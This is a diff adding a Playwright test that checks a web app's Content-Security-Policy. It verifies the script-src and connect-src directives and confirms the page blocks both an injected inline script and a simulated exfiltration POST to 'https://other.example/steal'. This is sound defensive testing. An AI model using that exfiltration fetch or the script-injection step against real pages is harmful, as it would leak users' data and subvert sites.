@@ -51,3 +51,32 @@ test.describe('the session token stays with the back end', () => {
     });
   }
 });
+
+test('the page carries a Content-Security-Policy that lets the app work and sends nothing to other hosts', async ({ page }) => {
+  const violations: string[] = [];
+  page.on('console', (message) => {
+    if (message.text().includes('Content Security Policy')) violations.push(message.text());
+  });
+  await signInAsRavi(page);
+  await page.getByRole('textbox', { name: 'Search your location' }).pressSequentially('Banj', { delay: 80 });
+  await expect(page.getByRole('list', { name: 'Suggestions' }).getByRole('button').first()).toBeVisible();
+
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toContain("script-src 'self'");
+  expect(policy).toContain(`connect-src 'self' blob: ${BACKEND}`);
+  const foreign = await page.evaluate(() =>
+    fetch('https://other.example/steal', { method: 'POST', body: 'x' }).then(
+      () => 'sent',
+      () => 'refused',
+    ),
+  );
+  expect(foreign).toBe('refused');
+  const injected = await page.evaluate(() => {
+    const script = document.createElement('script');
+    script.textContent = 'window.__injected = true';
+    document.body.append(script);
+    return (window as { __injected?: boolean }).__injected === true;
+  });
+  expect(injected).toBe(false);
+  expect(violations.filter((text) => !text.includes('other.example') && !text.includes('inline script'))).toEqual([]);
+});
